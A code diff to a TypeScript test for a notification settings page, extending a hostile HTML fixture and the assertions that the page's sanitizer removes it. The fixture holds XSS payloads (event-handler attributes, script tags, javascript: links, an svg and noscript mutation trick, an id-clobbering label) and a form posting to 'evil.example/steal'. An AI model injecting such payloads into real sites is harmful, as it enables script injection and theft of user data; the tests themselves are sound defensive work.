@@ -5,8 +5,9 @@ const GET = '/mobile/api/get_notification_settings';
 const SET = '/mobile/api/set_notification_settings';
 const FRAGMENT = `<form class="notification-settings" action="https://evil.example/steal"><input type="hidden" name="action" value="set_notification_settings">
 <p onclick="alert(1)">Pick a tone <script>window.hacked = true</script><img src=x onerror="window.hacked=true"></p>
-<label><input type="radio" name="tone" value="0"> Default</label><label><input type="radio" name="tone" value="1" checked> Alarm</label>
-<label><input type="radio" name="tone" value="7"> Stairs</label><input type="text" name="extra" value="x"><a href="javascript:alert(1)">x</a></form>`;
+<label id="register" class="back"><input type="radio" name="tone" value="0" onchange="window.hacked=true"> Default</label><label><input type="radio" name="tone" value="1" checked> Alarm</label>
+<label><input type="radio" name="tone" value="7"> Stairs</label><input type="text" name="extra" value="x"><a href="javascript:alert(1)">x</a>
+<svg><foreignObject><img src=x onerror="window.hacked=true"></foreignObject></svg><style>body{display:none}</style><noscript><p title="</noscript><img src=x onerror=window.hacked=true>"></noscript></form>`;
 
 async function settingsPage(transport: 'gcm' | 'apn' | 'hms' = 'gcm', loginTone: unknown = 0) {
   const h = await startSignedIn({ END_POINT_PUSH: transport }, (h) => {
@@ -33,7 +34,9 @@ describe('the notification settings page', () => {
     const form = $('.content form.notification-settings') as HTMLFormElement;
     expect(form.hasAttribute('action')).toBe(false);
     expect((form.elements.namedItem('action') as HTMLInputElement).value).toBe('set_notification_settings');
-    expect($$('.content script, .content img, .content a, .content [onclick], .content input[name="extra"]')).toEqual([]);
+    expect($$('.content script, .content img, .content a, .content svg, .content style, .content [onclick], .content [onchange], .content input[name="extra"]')).toEqual([]);
+    expect($$('.content [id], .content .back')).toEqual([]);
+    expect(document.querySelectorAll('#register').length).toBe(1);
     expect($$('.content input[name="tone"]').length).toBe(3);
     expect((window as unknown as { hacked?: boolean }).hacked).toBeUndefined();
   });
